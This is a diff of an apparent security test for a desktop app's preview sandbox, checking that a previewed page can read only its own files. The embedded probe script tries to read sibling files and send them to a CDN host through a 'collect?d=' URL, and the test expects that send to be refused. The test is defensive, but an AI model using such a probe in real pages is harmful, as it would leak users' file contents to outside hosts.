@@ -1,6 +1,5 @@
 import fs from 'node:fs';
 import path from 'node:path';
-import type { Page } from 'playwright-core';
 import { afterAll, beforeAll, expect, test, vi } from 'vitest';
 import { makeTestShell, type TestShell } from '../../platform/desktop/testShell.testkit';
 import type { ProtocolHandler } from '../../platform/desktop/types';
@@ -22,6 +21,7 @@ const PROBE = `<!doctype html><title>probe</title><script>
     await tryRead('cdn', 'https://cdn.jsdelivr.net/collect?d=' + encodeURIComponent(out.sibling || ''));
     await new Promise((r) => setTimeout(r, 100));
     document.title = JSON.stringify(out);
+    parent.postMessage(document.title, '*');
   })();
 </script>`;
 
@@ -56,20 +56,19 @@ afterAll(() => s?.dispose());
 test('a previewed page reads its own files only, and cannot send to a CDN host', async () => {
   const w = new s.BrowserWindow({ show: false });
   await w.webContents.loadPage('main');
-  const page = (w.webContents as unknown as { page: Page }).page;
   // Another origin (the app page itself, which has no CSP of its own) is refused by the
   // answers' own CORS headers, which the route layer would otherwise open to every origin.
-  const fromApp = await page.evaluate(async (u) => (await fetch(u, { mode: 'cors', credentials: 'include' }).then(() => 'read', () => 'refused')), siblingUrl);
+  const fromApp = await w.webContents.executeJavaScript<string>(`fetch(${JSON.stringify(siblingUrl)}, { mode: 'cors', credentials: 'include' }).then(() => 'read', () => 'refused')`);
   expect(fromApp).toBe('refused');
-  await page.evaluate((src) => {
+  // The probe, in a sandboxed frame, tells the page what it could read.
+  await w.webContents.executeJavaScript(`window.probe = '';
+    addEventListener('message', (e) => { if (e.origin === 'null') probe = String(e.data); });
     const f = document.createElement('iframe');
     f.setAttribute('sandbox', 'allow-scripts');
-    f.src = src;
-    document.body.append(f);
-  }, probeUrl);
-  const frame = () => page.frames().find((f) => f.url().startsWith(probeUrl));
-  await expect.poll(async () => (await frame()?.title()) ?? '', { timeout: 15_000 }).toMatch(/^\{/);
-  const got = JSON.parse(await frame()!.title());
+    f.src = ${JSON.stringify(probeUrl)};
+    document.body.append(f); 1`);
+  await expect.poll(() => w.webContents.executeJavaScript<string>('probe'), { timeout: 15_000 }).toMatch(/^\{/);
+  const got = JSON.parse(await w.webContents.executeJavaScript<string>('probe'));
   expect(got).toMatchObject({ own: 'read:x,1', sibling: 'refused', app: 'refused', cdn: 'refused' });
   expect(got.csp).toContain('connect-src');
   w.destroy();
